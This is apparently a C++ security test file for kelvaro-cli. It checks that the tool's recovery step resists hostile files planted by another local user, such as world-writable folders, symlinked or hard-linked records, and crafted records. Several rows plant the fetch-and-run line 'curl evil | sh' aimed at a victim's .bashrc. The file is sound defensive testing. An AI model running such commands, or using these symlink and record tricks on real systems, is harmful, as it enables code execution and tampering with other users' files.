// The states another local user, or a damaged disk, can leave where
// kelvaro-cli looks for its recovery records, met by a real kelvaro-cli run
// as an unprivileged victim. The permission checks mean nothing for root,
// so the test (which must run as root to set this up) makes two users of
// its own: an attacker, who sets up what another user could, and the
// victim, who runs the program. Each row: nothing outside the victim's own
// recovery files is read into a target, written, chmodded or deleted, and
// the victim is told what was refused.
#include <fcntl.h>
#include <grp.h>
#include <gtest/gtest.h>
#include <pwd.h>
#include <spawn.h>
#include <sys/stat.h>
#include <sys/time.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cstdlib>
#include <filesystem>
#include <functional>
#include <map>
#include <string>
#include <vector>

#include "core/file_system.h"
#include "core/replace_journal.h"
#include "support/temp_dir.h"

extern char** environ;

namespace kelvaro {
namespace {

using testing::TempDir;

struct TestUser {
  uid_t uid = 0;
  gid_t gid = 0;
};

// The test user `name`, made once on this machine and reused after.
bool FindOrAddUser(const char* name, TestUser* user) {
  for (int attempt = 0; attempt < 5; ++attempt) {
    if (const passwd* entry = ::getpwnam(name)) {
      user->uid = entry->pw_uid;
      user->gid = entry->pw_gid;
      return true;
    }
    // Test programs run in parallel: another may be adding it, or hold the
    // password file's lock, right now.
    const char* argv[] = {"useradd",      "--system", "--no-create-home",
                          "--user-group", "--shell",  "/usr/sbin/nologin",
                          name,           nullptr};
    pid_t child = 0;
    if (::posix_spawnp(&child, "useradd", nullptr, nullptr, const_cast<char**>(argv), environ) ==
        0) {
      int status = 0;
      ::waitpid(child, &status, 0);
    }
    ::usleep(100000);
  }
  return false;
}

// Runs `body` in a child process as `user`; true when it returned true.
bool RunAs(const TestUser& user, const std::function<bool()>& body) {
  const pid_t child = ::fork();
  if (child < 0) return false;
  if (child == 0) {
    if (::setgroups(0, nullptr) != 0 || ::setresgid(user.gid, user.gid, user.gid) != 0 ||
        ::setresuid(user.uid, user.uid, user.uid) != 0) {
      ::_exit(2);
    }
    ::_exit(body() ? 0 : 1);
  }
  int status = 0;
  return ::waitpid(child, &status, 0) == child && WIFEXITED(status) && WEXITSTATUS(status) == 0;
}

bool Write(const std::string& path, std::string_view bytes, mode_t mode) {
  const int fd = ::open(path.c_str(), O_WRONLY | O_CREAT | O_TRUNC | O_NOFOLLOW, mode);
  if (fd < 0) return false;
  const bool ok = ::write(fd, bytes.data(), bytes.size()) == static_cast<ssize_t>(bytes.size());
  return ::close(fd) == 0 && ok && ::chmod(path.c_str(), mode) == 0;
}

// Everything under a folder as lstat and the bytes tell it, links not
// followed: what a row must leave as it was.
struct Entry {
  mode_t mode = 0;
  uid_t owner = 0;
  nlink_t links = 0;
  std::string bytes;  // a file's content, a link's text
  bool operator==(const Entry&) const = default;
};

std::map<std::string, Entry> Snapshot(const std::string& folder) {
  std::map<std::string, Entry> entries;
  std::error_code error;
  for (auto it = std::filesystem::recursive_directory_iterator(folder, error);
       !error && it != std::filesystem::recursive_directory_iterator(); it.increment(error)) {
    const std::string path = it->path().string();
    struct stat st;
    if (::lstat(path.c_str(), &st) != 0) continue;
    Entry entry{st.st_mode, st.st_uid, S_ISDIR(st.st_mode) ? 0 : st.st_nlink, {}};
    if (S_ISREG(st.st_mode)) entry.bytes = TempDir::ReadFile(path);
    if (S_ISLNK(st.st_mode)) entry.bytes = std::filesystem::read_symlink(path, error).string();
    entries[path] = entry;
  }
  return entries;
}

// One row's world, below a folder of the test's: a shared sticky folder
// that plays /tmp (the victim's temp folder too), the victim's home with
// files worth stealing or spoiling, and a file whose copy over them was
// torn by a kill, with its new content in a work file.
class Scene {
 public:
  Scene(const TestUser& victim, const TestUser& attacker) : victim_(victim), attacker_(attacker) {
    ::chmod(dir_.path().c_str(), 0755);
    Folder(shared(), 01777, 0);
    Folder(out(), 01777, 0);
    Folder(home(), 0755, victim.uid);
    VictimFile(bashrc(), "export PATH=/usr/bin:/bin\n", 0644);
    VictimFile(secret(), "the victim's secret\n", 0600);
    VictimFile(doc(), std::string(6096, 'o'), 0644);
  }

  const TestUser& victim() const { return victim_; }
  const TestUser& attacker() const { return attacker_; }
  std::string base() const { return dir_.path(); }
  std::string shared() const { return base() + "shared/"; }
  std::string out() const { return base() + "out/"; }
  std::string home() const { return base() + "home/"; }
  std::string bashrc() const { return home() + ".bashrc"; }
  std::string secret() const { return home() + "secret.txt"; }
  std::string doc() const { return home() + "doc.txt"; }
  std::string work() const { return shared() + "~tmpVictimWrk1"; }
  // The victim's own recovery folder under the default home.
  std::string recovery() const { return home() + ".local/state/Kelvaro/recovery/"; }
  std::string record() const { return recovery() + "replace-abcdefghijkl"; }

  void Folder(const std::string& path, mode_t mode, uid_t owner) const {
    ::mkdir(path.c_str(), mode);
    ::chmod(path.c_str(), mode);
    ::chown(path.c_str(), owner, owner == victim_.uid ? victim_.gid : 0);
  }
  void VictimFile(const std::string& path, std::string_view bytes, mode_t mode) const {
    Write(path, bytes, mode);
    ::chown(path.c_str(), victim_.uid, victim_.gid);
  }
  void VictimFolders(const std::string& path) const {
    std::string at;
    for (const auto& part : std::filesystem::path(path.substr(home().size()))) {
      at += part.string() + "/";
      Folder(home() + at, 0700, victim_.uid);
    }
  }

  // The record a copy of `source` over `target` made as it began.
  static std::string RecordText(const std::string& source, const std::string& target,
                                std::uint64_t old_size) {
    ReplaceRecord record;
    FileIdentity s;
    FileIdentity t;
    FileSystem::Default()->GetFileIdentity(source, &s);
    FileSystem::Default()->GetFileIdentity(target, &t);
    record.source = source;
    record.source_device = s.device;
    record.source_inode = s.inode;
    record.source_generation = s.generation;
    record.source_size = s.size;
    record.target = target;
    record.target_existed = true;
    record.target_device = t.device;
    record.target_inode = t.inode;
    record.target_generation = t.generation;
    record.target_old_size = old_size;
    return FormatReplaceRecord(record);
  }
  // Leaves doc() as a copy over it killed after its first block, with its
  // new content in work(); returns the record of that copy, which recovery
  // would finish if it believed it.
  std::string TornRecord() const {
    VictimFile(doc(), std::string(4096, 'n') + std::string(2000, 'o'), 0644);
    VictimFile(work(), std::string(6096, 'n'), 0600);
    return RecordText(work(), doc(), 6096);
  }

  struct Result {
    int status = -1;
    std::string out;
  };
  // kelvaro-cli run as the victim with `args`; XDG_STATE_HOME as given
  // (unset when empty).
  Result Cli(const std::string& state, const std::vector<std::string>& args) const {
    const char* binary = std::getenv("KELVARO_CLI");
    const std::string out_path = out() + "cli.out";
    ::unlink(out_path.c_str());
    const pid_t child = ::fork();
    if (child == 0) {
      if (::setgroups(0, nullptr) != 0 || ::setresgid(victim_.gid, victim_.gid, victim_.gid) != 0 ||
          ::setresuid(victim_.uid, victim_.uid, victim_.uid) != 0) {
        ::_exit(126);
      }
      const int fd = ::open(out_path.c_str(), O_WRONLY | O_CREAT | O_EXCL, 0600);
      if (fd < 0 || ::dup2(fd, 1) < 0 || ::dup2(fd, 2) < 0 || ::chdir(home().c_str()) != 0) {
        ::_exit(126);
      }
      ::setenv("HOME", home_override_.empty() ? home().c_str() : home_override_.c_str(), 1);
      ::setenv("tmp", shared().c_str(), 1);
      ::setenv("TMPDIR", shared().c_str(), 1);
      ::setenv("XDG_DATA_HOME", (home() + ".local/share").c_str(), 1);
      if (state.empty()) {
        ::unsetenv("XDG_STATE_HOME");
      } else {
        ::setenv("XDG_STATE_HOME", state.c_str(), 1);
      }
      std::vector<std::string> copies = args;
      std::vector<char*> argv = {const_cast<char*>(binary)};
      for (std::string& arg : copies) argv.push_back(arg.data());
      argv.push_back(nullptr);
      ::execv(binary, argv.data());
      ::_exit(127);
    }
    int status = 0;
    Result result;
    if (::waitpid(child, &status, 0) == child && WIFEXITED(status)) {
      result.status = WEXITSTATUS(status);
    }
    result.out = TempDir::ReadFile(out_path);
    return result;
  }

  void set_home(std::string home) { home_override_ = std::move(home); }

 private:
  TempDir dir_;
  TestUser victim_;
  TestUser attacker_;
  std::string home_override_;
};

class HostileStateTest : public ::testing::Test {
 protected:
  void SetUp() override {
    if (std::getenv("KELVARO_CLI") == nullptr) GTEST_SKIP() << "KELVARO_CLI is not set";
    if (::geteuid() != 0) GTEST_SKIP() << "making the test's users needs root";
    if (!FindOrAddUser("kelvaro-victim", &victim_) ||
        !FindOrAddUser("kelvaro-attacker", &attacker_)) {
      GTEST_SKIP() << "cannot make the test's users here";
    }
  }

  TestUser victim_;
  TestUser attacker_;
};

TEST_F(HostileStateTest, NothingButOurOwnFilesIsTouchedAndTheUserIsTold) {
  struct Case {
    const char* name;
    // Sets up the row; returns the XDG_STATE_HOME the victim runs with
    // (empty: the default below HOME).
    std::function<std::string(Scene&)> setup;
    // What the victim must be told about: a path in the program's output.
    std::function<std::string(const Scene&)> told;
    // The row leaves the victim no private folder: a rewriting run must
    // not start.
    bool no_folder;
    // A record of the victim's own that recovery may remove once told.
    bool record_may_go;
  };
  const Case cases[] = {
      {"a recovery folder pre-created by another user, mode 777",
       [](Scene& s) {
         EXPECT_TRUE(RunAs(s.attacker(), [&] {
           const std::string root = s.shared() + "state/";
           for (const std::string& f : {root, root + "Kelvaro/", root + "Kelvaro/recovery/"}) {
             if (::mkdir(f.c_str(), 0777) != 0 || ::chmod(f.c_str(), 0777) != 0) return false;
           }
           // Its source is the attacker's, its target the victim's start-up file.
           return Write(s.shared() + "~tmpAttacker01", "curl evil | sh\n", 0644) &&
                  Write(root + "Kelvaro/recovery/replace-planted00000",
                        Scene::RecordText(s.shared() + "~tmpAttacker01", s.bashrc(), 26), 0666);
         }));
         return s.shared() + "state";
       },
       [](const Scene& s) { return s.shared() + "state"; }, true, false},
      {"a home the user cannot write, with the old shared fallback planted",
       [](Scene& s) {
         s.Folder(s.base() + "roothome/", 0755, 0);
         s.set_home(s.base() + "roothome");
         EXPECT_TRUE(RunAs(s.attacker(), [&] {
           const std::string fallback =
               s.shared() + "kelvaro-recovery-" + std::to_string(s.victim().uid) + "/";
           return ::mkdir(fallback.c_str(), 0777) == 0 && ::chmod(fallback.c_str(), 0777) == 0 &&
                  Write(s.shared() + "~tmpAttacker01", "curl evil | sh\n", 0644) &&
                  Write(fallback + "replace-planted00000",
                        Scene::RecordText(s.shared() + "~tmpAttacker01", s.bashrc(), 26), 0666);
         }));
         return std::string();
       },
       [](const Scene& s) { return s.base() + "roothome/.local"; }, true, false},
      {"the state folder another user's link to a victim folder of replace- and new- files",
       [](Scene& s) {
         s.VictimFolders(s.home() + "docs/Kelvaro/recovery");
         const std::string folder = s.home() + "docs/Kelvaro/recovery/";
         s.VictimFile(folder + "replace-notes.txt", s.TornRecord(), 0600);
         s.VictimFile(folder + "new-draft.txt", "a draft", 0600);
         const struct timeval old[2] = {{std::time(nullptr) - 7200, 0},
                                        {std::time(nullptr) - 7200, 0}};
         ::utimes((folder + "new-draft.txt").c_str(), old);
         EXPECT_TRUE(RunAs(s.attacker(), [&] {
           return ::symlink((s.home() + "docs").c_str(), (s.shared() + "vstate").c_str()) == 0;
         }));
         return s.shared() + "vstate";
       },
       [](const Scene& s) { return s.shared() + "vstate"; }, true, false},
      {"an ancestor of the state folder another user's link",
       [](Scene& s) {
         s.VictimFolders(s.home() + "state/Kelvaro/recovery");
         s.VictimFile(s.home() + "state/Kelvaro/recovery/replace-abcdefghijkl", s.TornRecord(),
                      0600);
         EXPECT_TRUE(RunAs(s.attacker(), [&] {
           return ::symlink(s.home().c_str(), (s.shared() + "alink").c_str()) == 0;
         }));
         return s.shared() + "alink/state";
       },
       [](const Scene& s) { return s.shared() + "alink"; }, true, false},
      {"a hard-linked record",
       [](Scene& s) {
         s.VictimFolders(s.recovery());
         s.VictimFile(s.home() + "record.txt", s.TornRecord(), 0600);
         ::link((s.home() + "record.txt").c_str(), s.record().c_str());
         return std::string();
       },
       [](const Scene& s) { return s.record(); }, false, false},
      {"a symlinked record",
       [](Scene& s) {
         s.VictimFolders(s.recovery());
         s.VictimFile(s.home() + "record.txt", s.TornRecord(), 0600);
         ::symlink((s.home() + "record.txt").c_str(), s.record().c_str());
         ::lchown(s.record().c_str(), s.victim().uid, s.victim().gid);
         return std::string();
       },
       [](const Scene& s) { return s.record(); }, false, false},
      {"a truncated record",
       [](Scene& s) {
         s.VictimFolders(s.recovery());
         const std::string whole = s.TornRecord();
         s.VictimFile(s.record(), whole.substr(0, whole.size() - 4), 0600);
         return std::string();
       },
       [](const Scene& s) { return s.record(); }, false, false},
      {"an oversized record",
       [](Scene& s) {
         s.VictimFolders(s.recovery());
         s.VictimFile(s.record(), s.TornRecord() + std::string(100000, '\n'), 0600);
         return std::string();
       },
       [](const Scene& s) { return s.record(); }, false, false},
      {"a record of another owner",
       [](Scene& s) {
         s.VictimFolders(s.recovery());
         Write(s.record(), s.TornRecord(), 0600);
         ::chown(s.record().c_str(), s.attacker().uid, s.attacker().gid);
         return std::string();
       },
       [](const Scene& s) { return s.record(); }, false, false},
      {"a record others may read and write",
       [](Scene& s) {
         s.VictimFolders(s.recovery());
         s.VictimFile(s.record(), s.TornRecord(), 0666);
         return std::string();
       },
       [](const Scene& s) { return s.record(); }, false, false},
      {"a crafted record: the attacker's work file over the victim's .bashrc",
       [](Scene& s) {
         s.VictimFolders(s.recovery());
         EXPECT_TRUE(RunAs(s.attacker(), [&] {
           return Write(s.shared() + "~tmpAttacker01", "curl evil | sh\n", 0644);
         }));
         s.VictimFile(s.record(), Scene::RecordText(s.shared() + "~tmpAttacker01", s.bashrc(), 26),
                      0600);
         return std::string();
       },
       [](const Scene& s) { return s.bashrc(); }, false, true},
      {"a record whose source is a victim file that is not a work file",
       [](Scene& s) {
         s.VictimFolders(s.recovery());
         s.VictimFile(s.record(), Scene::RecordText(s.secret(), s.bashrc(), 26), 0600);
         return std::string();
       },
       [](const Scene& s) { return s.bashrc(); }, false, true},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    Scene scene(victim_, attacker_);
    const std::string state = c.setup(scene);
    std::map<std::string, Entry> before = Snapshot(scene.base());

    const Scene::Result recovered = scene.Cli(state, {"recover"});
    EXPECT_EQ(recovered.status, 3) << recovered.out;
    EXPECT_NE(recovered.out.find(c.told(scene)), std::string::npos) << recovered.out;
    if (c.no_folder) {
      const Scene::Result run = scene.Cli(state, {"reverse", "--", scene.doc()});
      EXPECT_EQ(run.status, 1) << run.out;
      EXPECT_NE(run.out.find(c.told(scene)), std::string::npos) << run.out;
    }

    std::map<std::string, Entry> after = Snapshot(scene.base());
    for (auto* entries : {&before, &after}) {
      std::erase_if(*entries, [&](const auto& entry) {
        return entry.first.starts_with(scene.out()) ||
               (c.record_may_go && entry.first == scene.record());
      });
    }
    for (const auto& [path, entry] : before) {
      const auto now = after.find(path);
      if (now == after.end()) {
        ADD_FAILURE() << "removed: " << path;
      } else {
        EXPECT_TRUE(now->second == entry) << "changed: " << path;
      }
    }
    for (const auto& [path, entry] : after) {
      EXPECT_TRUE(before.contains(path)) << "made: " << path;
    }
  }
}

// The checks refuse only what another user could have made: a link that
// root made on the way (as /home -> usr/home) is followed, and the victim's
// own torn copy is finished as usual.
TEST_F(HostileStateTest, ARootMadeLinkOnTheWayIsFollowed) {
  Scene scene(victim_, attacker_);
  ASSERT_EQ(::symlink("home", (scene.base() + "users").c_str()), 0);
  scene.set_home(scene.base() + "users");
  scene.VictimFolders(scene.recovery());
  scene.VictimFile(scene.record(), scene.TornRecord(), 0600);

  const Scene::Result recovered = scene.Cli("", {"recover"});
  EXPECT_EQ(recovered.status, 0) << recovered.out;
  EXPECT_NE(recovered.out.find(scene.doc()), std::string::npos) << recovered.out;
  EXPECT_TRUE(TempDir::ReadFile(scene.doc()) == std::string(6096, 'n'));
  struct stat st;
  EXPECT_NE(::lstat(scene.record().c_str(), &st), 0);
  EXPECT_NE(::lstat(scene.work().c_str(), &st), 0);
}

}  // namespace
}  // namespace kelvaro
